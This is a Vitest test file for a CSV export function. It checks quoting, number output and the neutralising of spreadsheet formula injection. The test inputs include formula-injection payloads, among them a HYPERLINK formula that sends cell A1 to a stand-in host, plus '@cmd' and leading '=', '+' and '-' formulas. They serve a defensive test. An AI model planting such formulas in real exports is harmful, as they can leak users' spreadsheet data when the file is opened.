import { describe, expect, it } from "vitest";
import { toCsv } from "./csv";

const BOM = "\uFEFF";

describe("toCsv", () => {
  it("quotes cells with commas and doubles inner quotes; empty cells stay empty", () => {
    expect(
      toCsv([
        ["a,b", "plain"],
        ['say "hi"', null],
      ]),
    ).toBe(`${BOM}"a,b",plain\r\n"say ""hi""",`);
  });

  it.each([
    ["a semicolon", "x;y", '"x;y"'],
    ["a line feed", "line1\nline2", '"line1\nline2"'],
    ["a carriage return alone", "a\rb", "a\rb"],
    ["a lone quote", '"', '""""'],
    ["plain text", "P0171", "P0171"],
    ["undefined", undefined, ""],
    ["a fraction", 0.1 + 0.2, "0.30000000000000004"],
    ["a whole number", 12, "12"],
    ["a negative number", -3.5, "-3.5"],
    ["a boolean", true, "true"],
  ])("writes %s", (_name, cell, text) => {
    expect(toCsv([[cell]])).toBe(BOM + text);
  });

  it.each([
    ["an equals sign", "=1+1", "'=1+1"],
    ["a link formula", '=HYPERLINK("http://x.example/?"&A1,"open")', `"'=HYPERLINK(""http://x.example/?""&A1,""open"")"`],
    ["a plus", "+SUM(A1:A2)", "'+SUM(A1:A2)"],
    ["a minus", "-2+3", "'-2+3"],
    ["an at sign", "@cmd", "'@cmd"],
    ["a leading tab", "\t=1", "'\t=1"],
    ["a leading carriage return", "\r=1", "'\r=1"],
    ["a number as text", "-3.5", "-3.5"],
    ["a signed exponent as text", "+1e5", "+1e5"],
    ["an inner equals sign", "a=b", "a=b"],
    ["an em dash", "—", "—"],
  ])("neutralises %s only where a spreadsheet would run it", (_name, cell, text) => {
    expect(toCsv([[cell]])).toBe(BOM + text);
  });

  it("leaves numbers as numbers", () => {
    expect(toCsv([[-1, -0.25, 1e21]])).toBe(`${BOM}-1,-0.25,1e+21`);
  });

  it("has no line end after the last row and only the mark for no rows", () => {
    expect(toCsv([["a"], ["b"], ["c"]])).toBe(`${BOM}a\r\nb\r\nc`);
    expect(toCsv([])).toBe(BOM);
  });
});
